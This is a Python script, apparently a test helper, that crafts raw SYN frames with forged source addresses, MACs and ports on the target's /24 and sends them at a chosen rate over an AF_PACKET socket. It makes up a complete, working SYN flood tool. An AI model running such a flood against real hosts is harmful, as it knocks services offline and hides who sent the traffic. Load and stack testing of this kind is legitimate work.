"""A SYN flood from forged sources, sent raw (AF_PACKET) on a link in the kernel's namespace:
python3 syn_flood.py IFACE DST_MAC DST_IP DST_PORT COUNT RATE. The sources are addresses of
the link's /24 from .100 to .249 with changing ports and MACs, so that each SYN opens a
four-tuple of its own. Prints "flooding" when it starts and "sent N in S s" at its end."""

import random
import socket
import struct
import sys
import time

from igmp_peer import checksum


def syn_frame(dst_mac, dst_ip, dst_port, index, rng):
    src_ip = bytes(dst_ip[:3]) + bytes([100 + index % 150])
    src_mac = bytes([0x02, 0x5f, (index >> 16) & 0xFF, (index >> 8) & 0xFF, index & 0xFF, 0x01])
    src_port = 1024 + (index * 7919) % 60000
    tcp = struct.pack("!HHIIBBHHH", src_port, dst_port, rng.getrandbits(32), 0, 5 << 4, 0x02, 64240, 0, 0)
    pseudo = src_ip + dst_ip + struct.pack("!BBH", 0, 6, len(tcp))
    tcp = tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), index & 0xFFFF, 0, 64, 6, 0, src_ip, dst_ip)
    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
    return dst_mac + src_mac + b"\x08\x00" + ip + tcp


def main():
    iface, dst_mac, dst_ip, dst_port, count, rate = sys.argv[1:7]
    dst_mac = bytes.fromhex(dst_mac.replace(":", ""))
    dst_ip = socket.inet_aton(dst_ip)
    count, rate = int(count), float(rate)
    rng = random.Random(20260)
    frames = [syn_frame(dst_mac, dst_ip, int(dst_port), i, rng) for i in range(count)]
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
    sock.bind((iface, 0))
    print("flooding", flush=True)
    started = time.monotonic()
    for i, frame in enumerate(frames):
        due = started + i / rate
        while time.monotonic() < due:
            pass
        sock.send(frame)
    print("sent %d in %.3f s" % (count, time.monotonic() - started), flush=True)


if __name__ == "__main__":
    main()
